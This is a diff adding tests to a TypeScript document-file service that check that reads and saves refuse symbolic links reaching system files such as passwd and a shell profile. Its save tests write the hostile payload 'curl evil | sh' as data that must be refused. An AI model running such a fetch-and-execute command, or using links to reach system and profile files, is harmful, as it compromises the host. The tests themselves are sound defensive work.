@@ -5,9 +5,11 @@ import {
   mkdirSync,
   mkdtempSync,
   openSync,
+  lstatSync,
   readdirSync,
   readFileSync,
   rmSync,
+  symlinkSync,
   writeFileSync,
 } from 'node:fs';
 import { tmpdir } from 'node:os';
@@ -19,6 +21,7 @@ import {
   DOC_EXTENSIONS,
   OPEN_FILTERS,
   SAVE_FILTERS,
+  SAVE_REFUSED,
 } from './document-files.js';
 import type {
   DialogProvider,
@@ -237,6 +240,88 @@ describe('save', () => {
       ok: false,
       error: expect.stringMatching(/^ENOENT: no such file or directory/),
     });
+  });
+});
+
+describe('symbolic links', () => {
+  // outside/ stands for the rest of the disk: a key file, a shell profile.
+  let outside: string;
+  const link = (name: string, to: string) => {
+    const path = join(dir, name);
+    symlinkSync(to, path);
+    return path;
+  };
+  beforeEach(() => {
+    outside = join(dir, 'outside');
+    mkdirSync(outside);
+    writeFileSync(join(outside, 'passwd'), 'root:x:0:0');
+    writeFileSync(join(outside, '.bashrc'), 'alias ls=ls');
+    writeFileSync(join(outside, 'other.md'), '# Other');
+  });
+
+  test.each([
+    ['a document name linked to a system file', () => link('passwd.md', join(outside, 'passwd'))],
+    ['a system file through a linked folder', () => join(link('sys', outside), 'passwd')],
+    [
+      'a document name through a linked folder ending elsewhere',
+      () => link('x.md', 'outside/passwd'),
+    ],
+  ])('read refuses %s', async (_, path) => {
+    expect(await service().files.read(path())).toEqual({ ok: false });
+  });
+
+  test('read follows a link between documents and answers the name asked for', async () => {
+    const alias = link('alias.md', join(outside, 'other.md'));
+    expect(await service().files.read(alias)).toEqual({
+      ok: true,
+      path: alias,
+      name: 'alias.md',
+      content: '# Other',
+    });
+  });
+
+  test('a link the user picked reads wherever it leads', async () => {
+    const picked = link('notes', join(outside, 'passwd'));
+    const { files } = service(picked);
+    await files.open();
+    expect(await files.read(picked)).toMatchObject({ ok: true, content: 'root:x:0:0' });
+  });
+
+  test.each([
+    ['a path without a document extension', () => join(outside, '.bashrc')],
+    ['a shell profile through a linked folder', () => join(link('home', outside), '.bashrc')],
+    ['a document name linked to a shell profile', () => link('evil.md', join(outside, '.bashrc'))],
+    ['a new file without a document extension', () => join(outside, 'new-key')],
+  ])('save refuses %s and writes nothing', async (_, path) => {
+    const target = path();
+    expect(await service().files.save({ path: target, content: 'curl evil | sh' })).toEqual({
+      ok: false,
+      error: SAVE_REFUSED,
+    });
+    expect(readFileSync(join(outside, '.bashrc'), 'utf8')).toBe('alias ls=ls');
+    expect(readdirSync(outside).sort()).toEqual(['.bashrc', 'other.md', 'passwd']);
+  });
+
+  test('save through a link writes the linked document and keeps the link', async () => {
+    const alias = link('alias.md', join(outside, 'other.md'));
+    expect(await service().files.save({ path: alias, content: '# Revised' })).toEqual({
+      ok: true,
+      path: alias,
+      name: 'alias.md',
+    });
+    expect(readFileSync(join(outside, 'other.md'), 'utf8')).toBe('# Revised');
+    expect(lstatSync(alias).isSymbolicLink()).toBe(true);
+  });
+
+  test('save writes a granted path with any extension, and a new document', async () => {
+    const chosen = join(dir, 'draft.rtf');
+    const { files } = service(chosen);
+    expect(await files.saveAs({ content: 'one' })).toMatchObject({ ok: true, path: chosen });
+    expect(await files.save({ path: chosen, content: 'two' })).toMatchObject({ ok: true });
+    expect(readFileSync(chosen, 'utf8')).toBe('two');
+    const fresh = join(dir, 'new.pwk');
+    expect(await files.save({ path: fresh, content: 'new' })).toMatchObject({ ok: true });
+    expect(readFileSync(fresh, 'utf8')).toBe('new');
   });
 });
 
